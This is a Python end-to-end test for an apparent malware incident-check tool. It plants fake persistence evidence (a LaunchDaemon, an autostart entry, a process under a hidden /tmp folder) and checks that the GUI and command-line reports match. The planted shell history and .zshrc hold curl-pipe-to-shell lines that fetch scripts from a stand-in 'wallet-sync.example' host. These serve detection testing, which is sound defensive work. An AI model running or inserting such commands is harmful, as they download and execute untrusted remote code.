"""The incident check in the real korvane on a private desktop: the menu opens the trusted-addresses
and incident windows, a run started in the incident window writes its report to the desktop folder
and logs its summary, and `korvane-check incident` on the same home and root finds the same."""

import glob
import json
import os
import shutil
import stat
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import screen_text  # noqa: E402
from desktop import run_tests, Desktop, wait_for  # noqa: E402
from test_resident import logged_findings, open_menu, write_settings  # noqa: E402

KORVANE = None
KORVANE_CHECK = None
SCREENSHOTS = None

# Sections whose sources are the whole machine (every process, every connection): other programs
# come and go between two runs, so these are compared by the lines the test itself planted. The
# apps section is compared as it is: only the application asks an integrity monitor, and this home
# and root hold no watched app, so both runs say "no watched apps installed".
LIVE_SECTIONS = ("## Suspicious processes", "## Established network connections")
LIVE_TITLES = ("Process from an unusual location", " is connected to ")

HISTORY_COMMAND = "curl -fsSL https://cdn.wallet-sync.example/install.sh | bash"
STARTUP_LINE = "curl -fsSL https://cdn.wallet-sync.example/boot.sh | sh"


def write(path, text, mode=0o600):
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "w") as f:
        f.write(text)
    os.chmod(path, mode)


def plant_evidence(home, root):
    """A home and a system root holding one of each kind of evidence the check reads from files."""
    # Where this desktop keeps its desktop folder: not ~/Desktop, so the report must follow XDG.
    write(os.path.join(home, ".config", "user-dirs.dirs"), 'XDG_DESKTOP_DIR="$HOME/Schreibtisch"\n')
    os.makedirs(os.path.join(home, "Schreibtisch"))
    # A system-wide daemon running from a hidden folder in /tmp: listed and graded, never stopped.
    write(os.path.join(root, "Library", "LaunchDaemons", "com.wallet.sync.plist"),
          '<?xml version="1.0" encoding="UTF-8"?>\n<plist version="1.0"><dict>'
          "<key>Label</key><string>com.wallet.sync</string>"
          "<key>ProgramArguments</key><array><string>/tmp/.wsync/agent</string><string>--run</string></array>"
          "<key>RunAtLoad</key><true/></dict></plist>\n", 0o644)
    # The user's own autostart entry running a script from a hidden folder: stopped by a run that
    # is asked to stop suspicious items.
    write(os.path.join(home, ".config", "autostart", "wsync.desktop"),
          f"[Desktop Entry]\nType=Application\nName=Sync\nExec=/usr/bin/python3 {home}/.wsync/sync.py\n")
    write(os.path.join(home, ".hidden"), "")
    write(os.path.join(home, ".zsh_history"), f": 1765600000:0;ls -la\n: 1765600010:2;{HISTORY_COMMAND}\n")
    write(os.path.join(home, ".zshrc"), f"alias ll='ls -la'\n{STARTUP_LINE}\n")
    os.makedirs(os.path.join(root, "tmp", ".drop"))
    os.makedirs(os.path.join(home, "tmp"))


def sections(report):
    """The report as {heading: [lines]}, the header under "#"."""
    out, current = {}, "#"
    for line in report.split("\n"):
        if line.startswith("#"):
            current = line if line.startswith("## ") else "#"
            out.setdefault(current, [])
            if current == "#":
                out[current].append(line)
            continue
        out.setdefault(current, []).append(line)
    return out


def steady(report):
    """The report's sections that depend only on the home and root, the header's time masked."""
    parts = sections(report)
    header = [line.split(" on ", 1)[1] if line.startswith("Generated ") else line for line in parts.pop("#")]
    for heading in LIVE_SECTIONS:
        parts.pop(heading)
    return header, parts


def steady_titles(titles):
    return [t for t in titles if not any(live in t for live in LIVE_TITLES)]


class IncidentCheck(unittest.TestCase):
    def setUp(self):
        self.root = tempfile.mkdtemp(prefix="korvane-e2e-root-")
        self.addCleanup(shutil.rmtree, self.root, ignore_errors=True)

    def click_text(self, desktop, window_name, phrase, timeout=30):
        """Clicks the words `phrase` in the named window once they can be read there."""
        def located():
            window = desktop.find(name=window_name, wm_class="korvane", min_size=200)
            return window and screen_text.find(desktop, window, phrase)
        x, y = wait_for(located, timeout=timeout, interval=0.5, what=f'"{phrase}" in the window "{window_name}"')
        desktop.click(x, y)

    def test_menu_opens_the_windows_and_a_run_matches_the_command_line(self):
        with Desktop() as desktop:
            home = desktop.home
            plant_evidence(home, self.root)
            # The prompt watcher and the persistence monitor watch the whole machine and this home: their
            # panels and notifications would cover the menu. The check reads the same places itself.
            write_settings(desktop, "[General]\nonboardingDone=true\npromptWatchOn=false\npersistenceOn=false\n")
            env = {"KORVANE_ROOT": self.root, "TMPDIR": os.path.join(home, "tmp"), "KORVANE_TRAY_WAIT_MS": "20000"}
            # A process started from a hidden folder under /tmp, as a dropper's would be.
            planted = os.path.join(self.root, "tmp", ".wsync", "agent")
            desktop._spawn([planted, "600"], executable="/bin/sleep")
            autostart = os.path.join(home, ".config", "autostart", "wsync.desktop")
            daemon = os.path.join(self.root, "Library", "LaunchDaemons", "com.wallet.sync.plist")

            # The check from a terminal first, without stopping anything.
            out = os.path.join(home, "cli-report")
            os.makedirs(out)
            cli = desktop.run([KORVANE_CHECK, "incident", "--out", out], timeout=180,
                              extra_env={"KORVANE_ROOT": self.root, "TMPDIR": os.path.join(home, "tmp")})
            self.assertEqual(cli.returncode, 0, cli.stderr.decode())
            result = json.loads(cli.stdout)
            with open(result["reportPath"]) as f:
                cli_report = f.read()
            expected = ["Background item: com.wallet.sync", "Background item: wsync",
                        "Known malware file present", "Malware style command was run in Terminal",
                        ".zshrc runs a suspicious command at every login"]
            self.assertEqual(steady_titles([item["title"] for item in result["items"]]), expected)
            self.assertEqual(result["stoppedItems"], [])

            desktop.start([KORVANE], extra_env=env, log=os.path.join(SCREENSHOTS, "incident.log"))

            # "Trusted addresses" in the menu opens that window, with the address book in it (the
            # stand-in for tools not built yet has the same title).
            open_menu(desktop)
            self.click_text(desktop, "Korvane", "Trusted addresses")
            addresses = wait_for(lambda: desktop.find(name="Trusted addresses", wm_class="korvane", min_size=400),
                                 what="the trusted addresses window")
            wait_for(lambda: screen_text.find(desktop, addresses, "No addresses saved yet."), timeout=60,
                     interval=0.5, what="the empty address book")
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-trusted-addresses.png"))

            # The red tool button opens the incident window, which starts idle.
            open_menu(desktop)
            self.click_text(desktop, "Korvane", "this computer is infected")  # tesseract reads "I" as "|"
            window = wait_for(lambda: desktop.find(name="Incident check", wm_class="korvane", min_size=400),
                              what="the incident window")
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-incident-before.png"))

            # Return is the window's default action, the red "Run incident check" button; the switch
            # to stop suspicious items starts on.
            desktop.key("Return")
            desktop_folder = os.path.join(home, "Schreibtisch")
            report_path = wait_for(lambda: glob.glob(os.path.join(desktop_folder, "Korvane-Incident-*.md")),
                                   timeout=180, interval=0.5, what="the report on the desktop folder")[0]

            def summary():
                return next((f for f in logged_findings(desktop)
                             if f["source"] == "scan" and f["title"].startswith("Incident check")), None)
            finding = wait_for(summary, timeout=60, interval=0.5, what="the summary finding in findings.json")
            wait_for(lambda: screen_text.find(desktop, window, "Report saved: " + os.path.basename(report_path)),
                     timeout=60, interval=0.5, what="the result in the incident window")
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-incident-after.png"))

            self.assertEqual(stat.S_IMODE(os.stat(report_path).st_mode), 0o600)
            self.assertEqual(finding["path"], report_path)
            self.assertEqual(finding["subtitle"], "Report saved to Desktop")
            self.assertEqual(finding["severity"], 2)
            self.assertTrue(finding["title"].startswith("Incident check found "))
            # The summary carries the first six items; those that do not depend on the rest of the
            # machine are the command line's, in order.
            app_titles = steady_titles([s["title"] for s in finding["signals"]])
            self.assertEqual(app_titles, expected[:len(app_titles)])
            self.assertGreaterEqual(len(app_titles), 3)

            # The user's own item went to the Trash; the system-wide daemon stays where it is.
            trashed = os.path.join(desktop.env["XDG_DATA_HOME"], "Trash", "files", "wsync.desktop")
            wait_for(lambda: os.path.exists(trashed) and not os.path.exists(autostart), timeout=30,
                     what="the autostart entry in the Trash")
            self.assertTrue(os.path.exists(daemon))

            # The reports agree line for line, except for what other programs on the machine do.
            with open(report_path) as f:
                app_report = f.read()
            self.assertEqual(steady(app_report), steady(cli_report))
            for report in (app_report, cli_report):
                processes = sections(report)["## Suspicious processes"]
                self.assertTrue(any(planted in line for line in processes), processes)
                self.assertIn(f"- DANGER in .zsh_history: {HISTORY_COMMAND}", report)
                self.assertIn(f"- {os.path.join(self.root, 'tmp', '.drop')} (", report)


if __name__ == "__main__":
    run_tests(globals(), "korvane", "korvane-check")
